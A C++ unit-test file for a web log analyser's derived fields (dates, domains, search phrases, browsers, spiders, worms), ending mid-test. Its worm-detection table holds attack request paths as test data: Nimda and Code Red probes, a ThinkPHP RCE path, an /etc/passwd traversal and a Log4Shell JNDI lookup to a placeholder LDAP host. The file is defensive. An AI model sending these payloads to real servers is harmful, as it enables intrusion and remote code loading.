// The derived log fields of combined-format entries, the search-engine,
// spider and worm lists in the data directory, and the location fields.
#include "logformat/derived_log_fields.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <array>
#include <cstdint>
#include <filesystem>
#include <fstream>
#include <memory>
#include <random>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include <GeoIP.h>
#include <spawn.h>
#include <sys/wait.h>

#include "config/config_test_support.h"
#include "core/data_files.h"
#include "core/date_convert.h"
#include "core/globals_struct.h"
#include "core/language_module.h"
#include "core/temp_string.h"
#include "log_test_support.h"
#include "logformat/geoip_city_database.h"
#include "logformat/database_field_info.h"
#include "logformat/domainnames.h"
#include "logformat/generate_search_terms_table.h"
#include "logformat/generate_spiders_table.h"
#include "logformat/generate_worms_table.h"
#include "logformat/geoip_location.h"
#include "net/loopback_peer.h"
#include "net/pisocket.h"
#include "net/python_peer.h"
#include "net/stalling_http_peer.h"

namespace {

// One combined-format line; "-" stands for a missing part.
struct line_parts {
  // Each default makes an ordinary line, so a test sets just the part it is about. The host is an
  // address, not a name, so the domain description of an untouched line is that of an IP address.
  std::string host = "192.0.2.1";
  std::string date_time = "05/Mar/2004:10:22:41 +0000";
  std::string page = "/index.html";
  // Text and not a number, so a test can put "-", "1,024" or a number wider than 64 bits into the
  // line as it stands.
  std::string size = "2326";
  std::string referrer = "-";
  std::string agent = "-";
};

// Joins the parts into one line of the format: host, two dashes, time in brackets, quoted request,
// status 200, size, quoted referrer, quoted agent. Nothing is escaped, so a page or agent reaches
// the parser byte for byte as the test wrote it, escapes such as %2541 included. The method is GET
// and the status 200 for any parts given.
std::string combined_line(const line_parts& p) {
  return p.host + " - - [" + p.date_time + "] \"GET " + p.page + " HTTP/1.1\" 200 " + p.size + " \"" + p.referrer +
         "\" \"" + p.agent + "\"";
}

// A run with a data directory of its own (the lists are written there) and a
// combined-format profile with every derived field.
struct derived_run {
  // The data directory is set before the run exists and before any list is loaded, so the first
  // look-up finds this folder. The path ends in a slash because file names are appended to it as
  // they are: with "/missing/parent/" set further down, the error names "/missing/parent/Worms".
  derived_run() {
    set_info_directory((data.path + "/").c_str());
    t = std::make_unique<log_test_run>();
    t->profile(combined_access_profile());
  }
  // The run goes first, while its folder and directory setting are still there. The setting is
  // made without a context, so it would outlast the run and point the next test at a deleted
  // folder if it were not put back here. The folder itself goes after this body, with the members.
  ~derived_run() {
    t.reset();
    set_info_directory("");
  }
  // The context belongs to the run, so a pointer kept by a test is good until the derived_run goes
  // out of scope.
  thread_struct* ctx() { return t->ctx.get(); }
  // Gives the index of the field by its name; the tests pass it to field_value and log_field_at.
  int32_t field(const char* name) { return t->field(name); }
  // The value of the named field for the line, read from a fresh entry.
  std::string value(const line_parts& parts, const char* name) {
    // A new entry for each call, so no value derived for an earlier line is stored in it. What
    // still carries over between calls belongs to the context and the run: the loaded lists and
    // the remembered answers.
    log_entry entry(ctx(), combined_line(parts));
    // A line for the screen-information page needs this step before a field is read. The tests
    // that build an entry themselves and read no screen field leave it out.
    entry.extract_screen_info(ctx());
    // Copied into a string at once, because the temporary strings are reset on the next line and
    // the entry dies when the function returns. The caller then depends on neither.
    std::string text = entry.field_value(ctx(), field(name));
    reset_temp_strings(ctx());
    return text;
  }
  std::string error_text() { return t->error_text(); }

  // Declared before the run so that it is destroyed after it: the files stay readable for as long
  // as the run lives.
  scratch_folder data;
  std::unique_ptr<log_test_run> t;
};

// The other parts keep their defaults, so the page is "/index.html" and the referrer "-": neither
// a worm nor a search engine comes into play beside the agent.
line_parts with_agent(const std::string& agent) {
  line_parts parts;
  parts.agent = agent;
  return parts;
}

}  // namespace

TEST(DerivedFields, ProfileGetsEveryDerivedFieldOfItsSources) {
  derived_run r;
  // The table goes from role to field index and holds -1 for a role no field fills, as a later
  // test shows for the alternative page.
  const int32_t* special = r.ctx()->run_state->log_field_indices;
  const std::pair<const char*, int32_t> fields[] = {
      {"hour of day", special_hour_of_day},       {"day of week", special_day_of_week},
      {"day of year", special_day_of_year},       {"week of year", special_week_of_year},
      {"domain description", special_domain_description}, {"country", special_country},
      {"region", special_region},                 {"city", special_city},
      {"location", special_location},             {"referrer description", special_referrer_description},
      {"search phrase", special_search_phrase},   {"search engine", special_search_engine},
      {"file type", special_file_type},           {"screen dimensions", special_screen_dimensions},
      {"screen depth", special_screen_depth},     {"spider", special_spider},
      {"worm", special_worm},                     {"operating system", special_operating_system},
      {"web browser", special_web_browser},       {"size range", special_size_range},
  };
  // The first check is needed for the second to mean anything: a name that is not found and a role
  // that is not filled could both be -1, and then they would compare equal.
  for (const auto& [name, role] : fields) {
    EXPECT_GE(r.field(name), 0) << name;
    EXPECT_EQ(special[role], r.field(name)) << name;
  }
  // Screen fields have no column of their own in the log. They come from the query of the page, so
  // the page must be their base.
  EXPECT_EQ(log_field_at(r.ctx(), r.field("screen depth"))->derived_from, r.field("page"));
}

TEST(DerivedFields, DateAndTimeParts) {
  derived_run r;
  struct date_case {
    const char* date_time;
    const char* hour;
    const char* weekday;
    const char* day;
    const char* week;
  };
  // Days count from 0: 5 March 2004 is 31 + 29 + 4 = 64, and 31 December is 365 in the leap year
  // 2004 but 364 in 2005. The expected weeks are the day divided by seven, rounded down: 64 gives
  // 9, 195 gives 27, 365 gives 52. The hours cover the labels that switch to "midnight" and
  // "noon", at either end of the range.
  const date_case cases[] = {
      {"05/Mar/2004:10:22:41 +0000", "10:00 AM - 11:00 AM", "Friday", "64", "9"},
      {"01/Jan/2004:00:30:00 +0000", "midnight - 1:00 AM", "Thursday", "0", "0"},
      {"31/Dec/2004:23:00:00 +0000", "11:00 PM - midnight", "Friday", "365", "52"},
      {"31/Dec/2005:11:59:59 +0000", "11:00 AM - noon", "Saturday", "364", "52"},
      {"15/Jul/2031:12:00:00 +0000", "noon - 1:00 PM", "Tuesday", "195", "27"},
  };
  // Each of the four values is read from an entry of its own, so none depends on another calendar
  // field having been derived before it.
  for (const date_case& c : cases) {
    line_parts parts;
    parts.date_time = c.date_time;
    EXPECT_EQ(r.value(parts, "hour of day"), c.hour) << c.date_time;
    EXPECT_EQ(r.value(parts, "day of week"), c.weekday) << c.date_time;
    EXPECT_EQ(r.value(parts, "day of year"), c.day) << c.date_time;
    EXPECT_EQ(r.value(parts, "week of year"), c.week) << c.date_time;
  }
  // A letter in the hour makes the time unreadable. The field then says so in its value while the
  // context stays free of errors, so one bad line does not stop the reading of a log.
  line_parts corrupt;
  corrupt.date_time = "05/Mar/2004:1x:22:41 +0000";
  EXPECT_EQ(r.value(corrupt, "hour of day"), "(corrupt date/time)");
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
}

// Lines in a row share the weekday worked out for the last day only while
// their day, month and year are its own: each byte of them counts.
TEST(DerivedFields, DaysOfWeekInARowFollowEachDate) {
  derived_run r;
  // Neighbouring rows differ in as little as one part: 06/Mar to 06/Apr changes the month alone,
  // 2004 to 2005 the year alone, and 06 to 16 just the first digit of the day. An answer kept from
  // the line before on a looser comparison would give the wrong weekday at one of these steps. 29
  // February and the turn of 1999 to 2000 check the calendar itself.
  const std::pair<const char*, const char*> lines[] = {
      {"05/Mar/2004:10:22:41 +0000", "Friday"},    {"05/Mar/2004:23:59:59 +0000", "Friday"},
      {"06/Mar/2004:00:00:00 +0000", "Saturday"},  {"06/Apr/2004:00:00:00 +0000", "Tuesday"},
      {"06/Apr/2005:00:00:00 +0000", "Wednesday"}, {"16/Apr/2005:00:00:00 +0000", "Saturday"},
      {"29/Feb/2004:12:00:00 +0000", "Sunday"},    {"01/Mar/2004:12:00:00 +0000", "Monday"},
      {"31/Dec/1999:23:59:59 +0000", "Friday"},    {"01/Jan/2000:00:00:00 +0000", "Saturday"},
      {"05/Mar/2004:1x:22:41 +0000", nullptr},     {"05/Mar/2004:10:22:41 +0000", "Friday"},
      {"", nullptr},                               {"05/Mar/2004:10:22:41 +0000", "Friday"},
  };
  // The second pass starts with the state the first one left. Its last row is the same 05/Mar/2004
  // that opens the table, so the repeated day is also met across the passes.
  for (int pass = 0; pass < 2; ++pass) {
    for (const auto& [date_time, weekday] : lines) {
      line_parts parts;
      parts.date_time = date_time;
      std::string value = r.value(parts, "day of week");
      // A null weekday marks a line with a corrupt or empty time. Its own value is not compared;
      // it is read for what it leaves behind, since the row after it is 05/Mar/2004 again and must
      // still be a Friday.
      if (weekday) {
        EXPECT_EQ(value, weekday) << date_time << " pass " << pass;
      }
    }
  }
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
}

TEST(DerivedFields, HourLabelsAndDayNormalisation) {
  derived_run r;
  // The upper end asks for the label of hour + 1, so hour_label must also answer for 24. That is
  // how 23 becomes "11:00 PM - midnight". hour_of_day_label has no such extra hour: 24 and -1 give
  // null below.
  for (int32_t hour = 0; hour < 24; ++hour) {
    std::string expected = std::string(hour_label(r.ctx(), hour)) + " - " + hour_label(r.ctx(), hour + 1);
    EXPECT_EQ(hour_of_day_label(hour), expected) << hour;
  }
  EXPECT_EQ(hour_of_day_label(24), nullptr);
  EXPECT_EQ(hour_of_day_label(-1), nullptr);
  // Out-of-range parts carry over as mktime carries them.
  EXPECT_EQ(day_of_year(2004, 1, 32, 0, 0, 0), 31);
  // Hour 24 of 31 December and the 1st of month 13 are both 1 January 2005, hence day 0. Day 0 of
  // March is the last of February, the 29th in 2004: 31 + 28 = 59. In the same way 32 January is 1
  // February, day 31.
  EXPECT_EQ(day_of_year(2004, 12, 31, 24, 0, 0), 0);
  EXPECT_EQ(day_of_year(2004, 13, 1, 0, 0, 0), 0);
  EXPECT_EQ(day_of_year(2004, 3, 0, 0, 0, 0), 59);
}

TEST(DerivedFields, DomainDescriptions) {
  derived_run r;
  thread_struct* ctx = r.ctx();
  // The key is the text after the last dot, without regard to case, and what stands in the
  // brackets is that text in full and in small letters: "example.travel" is found under "tr" and
  // yet reads "Turkey (travel)". "bi" and "biz", like "ne" and "net", show longer domains that
  // must not fall to the country with the same first two letters.
  const std::pair<const char*, const char*> hosts[] = {
      {"host1.example.de", "Germany (de)"},  {"mail.example.com", "Commercial (com)"},
      {"host.example.co", "Colombia (co)"},   {"example.na", "Namibia (na)"},
      {"host1.example.edu", "Educational (edu)"}, {"example.info", "International (info)"},
      {"example.name", "NATO (name)"},           {"HOST1.EXAMPLE.FR", "France (fr)"},
      {"192.168.0.1", "IP Address"},             {"example.ws", "Web Site (ws)"},
      // Only the first two letters count, and six keys name longer domains apart.
      {"example.travel", "Turkey (travel)"},     {"example.bi", "Burundi (bi)"},
      {"example.biz", "BIZ Business (biz)"},     {"example.arpa", "Old style Arpanet (arpa)"},
      {"example.org", "Non-profit (org)"},       {"example.NET", "Network (net)"},
      {"example.in", "India (in)"},              {"example.ne", "Niger (ne)"},
  };
  for (const auto& [host, expected] : hosts) {
    const char* description = domain_description(ctx, host, true, true);
    ASSERT_NE(description, nullptr) << host;
    EXPECT_STREQ(description, expected) << host;
  }
  // Hosts without a description: no dot at all, nothing after the last dot, a single letter, a
  // digit among the first two characters, and a pair of letters that no row has. The function
  // answers null for them and leaves the choice of a text to its caller.
  for (const char* host : {"localhost", "example.", "example.x", "a.b.c.d1", "example.qq", "example.1a"}) {
    EXPECT_EQ(domain_description(ctx, host, true, true), nullptr) << host;
  }
  // With both flags off, the bracketed domain is left out and an address has no description. The
  // two flags change together here, so these lines do not show which of them does which.
  EXPECT_STREQ(domain_description(ctx, "a.example.de", false, false), "Germany");
  EXPECT_EQ(domain_description(ctx, "10.0.0.1", false, false), nullptr);

  // A referrer counts as a URL here only with a slash after its host: the same host without one is
  // "not a URL". The text "(no referrer)" passes through unchanged, while "-" is treated as any
  // other text that is no URL.
  const std::pair<const char*, const char*> referrers[] = {
      {"ftp://host1.example.ch/index.html", "Switzerland (ch)"},
      {"ftp://host1.example.ch", "Unknown (not a URL)"},
      {"-", "Unknown (not a URL)"},
      {"(no referrer)", "(no referrer)"},
      {"ftp://10.0.0.1/", "IP Address"},
  };
  for (const auto& [referrer, expected] : referrers) {
    EXPECT_STREQ(referrer_domain_description(ctx, referrer), expected) << referrer;
  }

  line_parts parts;
  parts.host = "a.example.de";
  // A proper URL whose domain is not known, so the description is "Unknown" and not "Unknown (not
  // a URL)". The host field falls back to "unknown" in small letters instead; the two texts differ
  // and are compared exactly.
  parts.referrer = "http://www.example.local/page";
  EXPECT_EQ(r.value(parts, "domain description"), "Germany (de)");
  EXPECT_EQ(r.value(parts, "referrer description"), "Unknown");
  parts.host = "gateway";
  EXPECT_EQ(r.value(parts, "domain description"), "unknown");
  EXPECT_FALSE(has_error(ctx)) << r.error_text();
}

TEST(DerivedFields, SearchEngineAndPhrase) {
  derived_run r;
  // Each row is a referrer, the engine and the phrase after normalisation. With
  // "q=Log+Analysis&oq=log" the phrase comes from q and not from oq. A Google phrase that starts
  // with "cache:" loses that word and its address, so "cheap flights" is left. Brand parameters
  // decide between engines that share a host. The last rows have an engine's name but no search:
  // no "?", no phrase, another host, or a host that merely ends in the name, such as
  // fakegoogle.com.
  const std::array<const char*, 3> cases[] = {
      {"https://www.google.com/search?q=log+analysis", "Google", "log analysis"},
      {"https://www.google.co.uk/search?client=firefox&q=Log+Analysis&oq=log", "Google", "log analysis"},
      {"http://www.google.com/search?q=cache:abc123:www.example.com/page+cheap+flights&hl=en", "Google",
       "cheap flights"},
      {"https://www.bing.com/search?q=error+referrer&form=QBLH", "Bing", "error referrer"},
      {"https://duckduckgo.com/?q=error+referrer&t=h_&ia=web", "DuckDuckGo", "error referrer"},
      {"https://search.yahoo.com/search?p=error+referrer&fr=yfp-t", "Yahoo", "error referrer"},
      {"https://yandex.ru/search/?text=error+referrer&lr=213", "Yandex", "error referrer"},
      {"https://www.baidu.com/s?wd=docker+nginx", "Baidu", "docker nginx"},
      {"https://www.ecosia.org/search?method=index&q=error+referrer", "Ecosia", "error referrer"},
      {"http://www.google.com/search?q=%22Cheap+Flights%22", "Google", "cheap flights"},
      {"http://search.yahoo.com/bin/search?p=log+analysis", "Yahoo", "log analysis"},
      {"http://www.altavista.com/web/results?itag=ody&q=Log+Files&kgs=1", "AltaVista", "log files"},
      {"http://search.msn.com/results.asp?FORM=MSNH&MT=web+stats", "MSN Search", "web stats"},
      {"http://webcrawler.excite.com/search?lk=webcrawler&s=log+tools", "WebCrawler", "log tools"},
      // The same metasearch host: WebCrawler's referrers are taken first.
      {"http://search.metacrawler.com/crawler?general=log&brand=webcrawler", "WebCrawler", "log"},
      {"http://search.metacrawler.com/crawler?general=log&method=0", "MetaCrawler", "log"},
      {"http://search.dogpile.com/texis/search?q=web+logs&brand=infospace", "InfoSpace", "web logs"},
      {"http://search.dogpile.com/texis/search?q=web+logs", "Dogpile", "web logs"},
      {"http://www.google.com/q=flights", "(no search engine)", "(no search phrase)"},
      {"https://www.google.com/", "(no search engine)", "(no search phrase)"},
      {"https://www.example.org/search?q=internal", "(no search engine)", "(no search phrase)"},
      {"https://fakegoogle.com/search?q=spam", "(no search engine)", "(no search phrase)"},
      {"-", "(no search engine)", "(no search phrase)"},
  };
  // Both fields are asked for separately, each with a new entry, so an engine and its phrase must
  // agree although neither is read from the entry that derived the other.
  for (const auto& [referrer, engine, phrase] : cases) {
    line_parts parts;
    parts.referrer = referrer;
    EXPECT_EQ(r.value(parts, "search engine"), engine) << referrer;
    EXPECT_EQ(r.value(parts, "search phrase"), phrase) << referrer;
  }
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
}

TEST(DerivedFields, SearchPhraseNormalisation) {
  derived_run r;
  // The order of the steps shows in the results. Escapes are decoded before quotes are dropped, or
  // the quotes written as %22 would survive. Pluses become blanks, and blanks at the front go, so
  // " +a" is "a"; those inside stay, so "a +b" keeps two. A percent sign with no digits after it
  // stands as it is. A phrase of blanks alone ends up empty.
  const std::pair<const char*, const char*> cases[] = {
      {"%22Cheap+Flights%22", "cheap flights"}, {"Cheap++Flights", "cheap  flights"},
      {"Tom's  Diner", "toms diner"},           {" +a", "a"},
      {"a +b", "a  b"},                         {"  ", ""},
      {"100%", "100%"},                         {"%C3%A9t%C3%A9", "\xC3\xA9t\xC3\xA9"},
  };
  for (const auto& [phrase, expected] : cases) {
    EXPECT_STREQ(normalize_search_phrase(r.ctx(), phrase), expected) << phrase;
  }
}

TEST(DerivedFields, FileTypes) {
  derived_run r;
  // The query is cut off before the extension is looked for, so "x.pl?a=1" is PL and "/?x.gif" has
  // none. Up to six characters count: "abcdef" is a type and "abcdefg" is not. Digits alone, as in
  // "report.2003", are not a type, but "mp3" is. A dot in a folder name, as in "/a.b/c", does not
  // count.
  const std::pair<const char*, const char*> cases[] = {
      {"/index.html", "HTML"},   {"/cgi-bin/x.pl?a=1", "PL"},    {"/a/b.tar.gz", "GZ"},
      {"/a/b.GIF", "GIF"},       {"/report.2003", "(no type)"},  {"/dir/", "(no type)"},
      {".gif", "(no type)"},     {"/a.abcdefg", "(no type)"},    {"/a.abcdef", "ABCDEF"},
      {"/x.mp3", "MP3"},         {"/a.b/c", "(no type)"},        {"/?x.gif", "(no type)"},
  };
  for (const auto& [page, type] : cases) {
    line_parts parts;
    parts.page = page;
    EXPECT_EQ(r.value(parts, "file type"), type) << page;
  }
  // The caller lends the space for the upper-case text. A page without a type gives an empty
  // result at this level; "(no type)" is put in its place when the field is stored.
  char buffer[8];
  EXPECT_TRUE(page_file_type("?a.gif", buffer).empty());
  EXPECT_TRUE(page_file_type("", buffer).empty());
}

TEST(DerivedFields, ScreenDimensionsAndDepth) {
  derived_run r;
  // A depth without a label of its own, such as 12, is shown as the bare number. If width, height
  // or depth is missing or empty, all the parts read "(-)", even those that were given. A number
  // is cut after five characters, so 12345678 becomes 12345.
  const std::array<const char*, 3> cases[] = {
      {"width=1024&height=768&depth=32", "1024 x 768", "32 bit (full color)"},
      {"width=800&height=600&depth=12", "800 x 600", "12"},
      {"width=640&height=480&depth=8", "640 x 480", "8 bit (256 colors)"},
      {"width=1024&height=768", "(-) x (-)", "(-)"},
      {"width=&height=768&depth=24", "(-) x (-)", "(-)"},
      {"width=12345678&height=1&depth=1", "12345 x 1", "1 bit (black/white only; no gray)"},
  };
  // The dimensions and the depth are first read through value, with an entry each, and then once
  // more by way of the page on a single entry.
  for (const auto& [info, dimensions, depth] : cases) {
    line_parts parts;
    parts.page = std::string("/log_analysis_screen_info.gif?") + info;
    EXPECT_EQ(r.value(parts, "screen dimensions"), dimensions) << info;
    EXPECT_EQ(r.value(parts, "screen depth"), depth) << info;
    // Reading the page fills both screen fields on the way.
    log_entry entry(r.ctx(), combined_line(parts));
    // Must come before the page is read: the check after it expects the page to read "(screen
    // information)" and not the address with its query.
    entry.extract_screen_info(r.ctx());
    EXPECT_STREQ(entry.field_value(r.ctx(), r.field("page")), "(screen information)");
    EXPECT_TRUE(entry.is_field_set(r.field("screen dimensions"))) << info;
  }
  // An ordinary page has no screen data and reads the same as an incomplete query.
  EXPECT_EQ(r.value(line_parts(), "screen dimensions"), "(-) x (-)");
}

TEST(UserAgent, WebBrowserAndOperatingSystem) {
  derived_run r;
  // Agents name several products, so the order of preference matters. "AOL" and "Opera" win over
  // MSIE, and Chrome over the "Safari/537.36" it also sends; "Edg/" and "OPR/" come after Chrome
  // in the text and win over it. Safari takes its number from "Version/17.2" where there is one,
  // else from "Safari/85.5". Without a product name the version can come from "rv:", as in
  // Mozilla/1.4 and, with Trident, Internet Explorer/11.0.
  const std::array<const char*, 3> cases[] = {
      {"Mozilla/4.0 (compatible; MSIE 6.0; Windows NT 5.1)", "Internet Explorer/6.0", "Windows XP"},
      {"Mozilla/4.0 (compatible; MSIE 6.0; AOL 8.0; Windows NT 5.1)", "America Online/8.0", "Windows XP"},
      {"Mozilla/4.0 (compatible; MSIE 5.0; Windows 98) Opera 6.0 [en]", "Opera/6.0", "Windows 98"},
      {"Mozilla/5.0 (Windows; U; Windows NT 5.1; en-US; rv:1.4) Gecko/20030624", "Mozilla/1.4", "Windows XP"},
      {"Mozilla/5.0 (Macintosh; U; PPC Mac OS X; en-us) AppleWebKit/85.7 (KHTML, like Gecko) Safari/85.5",
       "Safari/85.5", "Mac OS X"},
      {"Mozilla/4.7 [en] (Win98; I)", "Netscape Navigator/4.7", "Windows 98"},
      {"Opera/7.11 (Windows NT 5.1; U)", "Opera/7.11", "Windows XP"},
      {"Mozilla/5.0 (X11; U; Linux i686; en-US; rv:1.2) Gecko/20021203 Netscape/7.0", "Netscape Navigator/7.0",
       "Linux"},
      {"Mozilla/5.0 (compatible; Konqueror/3.1; Linux)", "Konqueror/3.1", "Linux"},
      {"Java1.3.1", "Java/1.3.1", "unknown/spider"},
      {"-", "unspecified/unknown", "unspecified"},
      {"NoProductHere", "unknown/unknown", "unknown/spider"},
      {"Mozilla/4.0 (compatible; MSIE 5.5; Windows NT 5.0; WebTV)", "Internet Explorer/5.5", "Windows 2000"},
      // Current browsers.
      {"Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0.0.0 "
       "Safari/537.36",
       "Chrome/120.0.0.0", "Windows 10/11"},
      {"Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0.0.0 "
       "Safari/537.36 Edg/120.0.0.0",
       "Microsoft Edge/120.0.0.0", "Windows 10/11"},
      {"Mozilla/5.0 (Windows NT 10.0; Win64; x64; rv:121.0) Gecko/20100101 Firefox/121.0", "Firefox/121.0",
       "Windows 10/11"},
      {"Mozilla/5.0 (iPhone; CPU iPhone OS 17_2_1 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) "
       "Version/17.2 Mobile/15E148 Safari/604.1",
       "Safari/17.2", "iOS"},
      {"Mozilla/5.0 (Linux; Android 10; K) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0.6099.144 Mobile "
       "Safari/537.36",
       "Chrome/120.0.6099.144", "Android"},
      {"Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.2 "
       "Safari/605.1.15",
       "Safari/17.2", "Mac OS X"},
      {"Mozilla/5.0 (Windows NT 10.0; WOW64; Trident/7.0; rv:11.0) like Gecko", "Internet Explorer/11.0",
       "Windows 10/11"},
      {"Mozilla/5.0 (X11; CrOS x86_64 14541.0.0) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0.0.0 "
       "Safari/537.36",
       "Chrome/120.0.0.0", "Chrome OS"},
      {"Mozilla/5.0 (Windows NT 6.1; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/109.0.0.0 "
       "Safari/537.36 OPR/95.0.0.0",
       "Opera/95.0.0.0", "Windows 7"},
  };
  // The operating systems need an order too: Android agents also contain "Linux", an iPhone says
  // "like Mac OS X", and a Chrome OS agent starts with "X11". "-" gives "unspecified", which is
  // kept apart from an agent that names no known system.
  for (const auto& [agent, browser, system] : cases) {
    EXPECT_EQ(r.value(with_agent(agent), "web browser"), browser) << agent;
    EXPECT_EQ(r.value(with_agent(agent), "operating system"), system) << agent;
  }
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
}

TEST(UserAgent, PlusesInTheAgentAreBlanks) {
  derived_run r;
  // There is no blank in this agent, so the pluses must be turned into blanks before texts such as
  // "MSIE 6.0" and "Windows NT 5.1" can be found in it.
  line_parts parts = with_agent("Mozilla/4.0+(compatible;+MSIE+6.0;+Windows+NT+5.1)");
  EXPECT_EQ(r.value(parts, "web browser"), "Internet Explorer/6.0");
  EXPECT_EQ(r.value(parts, "operating system"), "Windows XP");
  // The system is read first and the agent after it on the same entry, so the agent is seen as the
  // derivation left it: with blanks, and not as it stood in the line.
  log_entry entry(r.ctx(), combined_line(parts));
  entry.field_value(r.ctx(), r.field("operating system"));
  EXPECT_STREQ(entry.field_value(r.ctx(), r.field("agent")), "Mozilla/4.0 (compatible; MSIE 6.0; Windows NT 5.1)");
}

// A derivation stores some values before anything reads them (the browser
// with the operating system): they are post-processed when first handed
// out, as values stored over them are, and stay as stored once handed out.
TEST(UserAgent, DerivedValuesArePostProcessedWhenFirstHandedOut) {
  derived_run r;
  // The agent is decoded once, and the browser named from it once more.
  EXPECT_EQ(r.value(with_agent("Fo%2541o/1.0"), "web browser"), "FoAo/1.0");
  // Reading the operating system also stores the browser, which nobody has asked for yet. That is
  // the state the next steps need.
  log_entry entry(r.ctx(), combined_line(with_agent("Opera/7.11 (Windows NT 5.1; U)")));
  int32_t browser = r.field("web browser");
  EXPECT_STREQ(entry.field_value(r.ctx(), r.field("operating system")), "Windows XP");
  // Stored over a browser not yet handed out: the next read takes off the quotes and decodes %41,
  // which gives A. After that read the same text is stored again and comes back untouched, quotes
  // and escape included.
  entry.set_field_value(r.ctx(), browser, "\"%41\"");
  EXPECT_STREQ(entry.field_value(r.ctx(), browser), "A");
  entry.set_field_value(r.ctx(), browser, "\"%41\"");
  EXPECT_STREQ(entry.field_value(r.ctx(), browser), "\"%41\"");
  // A browser handed out before it is stored over is not post-processed again.
  entry.assign_line(r.ctx(), combined_line(with_agent("Opera/7.11 (Windows NT 5.1; U)")));
  // A new line makes the browser unread again. This read hands it out, so what is stored over it
  // next is returned exactly as stored.
  EXPECT_STREQ(entry.field_value(r.ctx(), browser), "Opera/7.11");
  entry.set_field_value(r.ctx(), browser, "\"%41\"");
  EXPECT_STREQ(entry.field_value(r.ctx(), browser), "\"%41\"");
  // A remembered browser that holds an escape, stored into a buffer it fits.
  for (int read = 0; read < 2; ++read) {
    // The agent is decoded first, %25 to a percent sign, leaving "Fo%41o/1.0"; the browser named
    // from that text is decoded in turn, and %41 becomes A. In the second round the line is the
    // same, so a remembered answer must go through the same last step.
    entry.assign_line(r.ctx(), combined_line(with_agent("Fo%2541o/1.0")));
    EXPECT_STREQ(entry.field_value(r.ctx(), browser), "FoAo/1.0");
  }
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
}

TEST(DerivedFields, SpidersAndWorms) {
  derived_run r;
  line_parts googlebot = with_agent("Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)");
  // A spider found in the agent replaces the browser by "(spider)". The system is still worked out
  // from the text: this agent names none, while the next one names Android and keeps it.
  EXPECT_EQ(r.value(googlebot, "spider"), "Googlebot");
  EXPECT_EQ(r.value(googlebot, "web browser"), "(spider)");
  EXPECT_EQ(r.value(googlebot, "operating system"), "unknown/spider");
  line_parts crawler = with_agent("Mozilla/5.0 (Linux; Android 6.0.1; Nexus 5X Build/MMB29P) AppleWebKit/537.36 "
                                  "(KHTML, like Gecko) Chrome/120.0.6099.129 Mobile Safari/537.36 (compatible; "
                                  "Googlebot/2.1; +http://www.google.com/bot.html)");
  EXPECT_EQ(r.value(crawler, "web browser"), "(spider)");
  EXPECT_EQ(r.value(crawler, "operating system"), "Android");
  // The first row whose text occurs names the spider, unlike the worms below. "ysearch" stands
  // before "Slurp", so the Yahoo agent is not an Inktomi one. The short text "Search" stands early
  // and takes whatever contains it, as in the two rows expected to be "Inktomi Search". Two rows
  // share the text "Digimarc WebReader", and the name of the earlier one is the answer.
  for (const auto& [agent, spider] : std::initializer_list<std::pair<const char*, const char*>>{
           {"Mozilla/5.0 (compatible; bingbot/2.0; +http://www.bing.com/bingbot.htm)", "bingbot"},
           {"Mozilla/5.0 (compatible; YandexBot/3.0; +http://yandex.com/bots)", "Yandex"},
           {"Mozilla/4.0 (compatible; MSIE 6.0; Windows NT 5.1; MSIECrawler)", "Internet Explorer Crawler"},
           {"Mozilla/5.0 (compatible; Yahoo! Slurp; http://help.yahoo.com/help/us/ysearch/slurp)", "Yahoo Slurp"},
           {"AnySearchTool/1.0", "Inktomi Search"},
           {"Mozilla/5.0 (compatible; OAI-SearchBot/1.0)", "Inktomi Search"},
           {"Digimarc WebReader/1.2", "Digimarc MarcSpider"},
           {"Mozilla/5.0 (compatible; Baiduspider/2.0; +http://www.baidu.com/search/spider.html)", "Baiduspider"},
           {"Mozilla/5.0 (compatible; AhrefsBot/7.0; +http://ahrefs.com/robot/)", "AhrefsBot"},
           {"Apache-HttpClient/4.5.14 (Java/11.0.21)", "Apache HttpClient"},
           {"Mozilla/5.0 (Windows NT 10.0; Win64; x64; rv:121.0) Gecko/20100101 Firefox/121.0", "(not a spider)"},
       }) {
    EXPECT_EQ(r.value(with_agent(agent), "spider"), spider) << agent;
  }

  // Worm texts are looked for anywhere in the page, the query included, and the last matching row
  // decides. Log4Shell is found although its "${" arrives as %24%7B, so the search sees the
  // decoded page. The escaped and backslashed rows check that odd bytes in a page do not hide a
  // text.
  const std::pair<const char*, const char*> pages[] = {
      {"/scripts/root.exe?/c+dir", "Nimda"},
      {"/default.ida?NNNN%u9090", "Code Red"},
      {"/_vti_bin/owssvr.dll?UL=1", "SharePoint"},
      {"/x02\\xb1\\x02\\xb1", "IIS WebDav Exploit"},
      {"/scripts/..%255c../winnt/system32/cmd.exe?/c+dir+../Admin.dll", "Nimda"},
      // "/_vti_bin/shtml.exe/_vti_rpc" after the SharePoint row: the later row names it.
      {"/_vti_bin/owssvr.dll?/_vti_bin/shtml.exe/_vti_rpc", "unknown"},
      {"/index.php?s=/Index/\\think\\app/invokefunction&function=x", "ThinkPHP RCE"},
      {"/?x=%24%7Bjndi:ldap://198.51.100.1/a%7D", "Log4Shell"},
      // Two worms' texts: the later row names it.
      {"/scripts/root.exe?/../../etc/passwd", "Path traversal"},
      {"/index.html", "(not a worm)"},
  };
  for (const auto& [page, worm] : pages) {
    line_parts parts;
    parts.page = page;
    EXPECT_EQ(r.value(parts, "worm"), worm) << page;
  }
  // Derived again for the same entry (the page was set anew), the worm keeps its name.
  line_parts nimda;
  nimda.page = "/scripts/root.exe?/c+dir";
  log_entry entry(r.ctx(), combined_line(nimda));
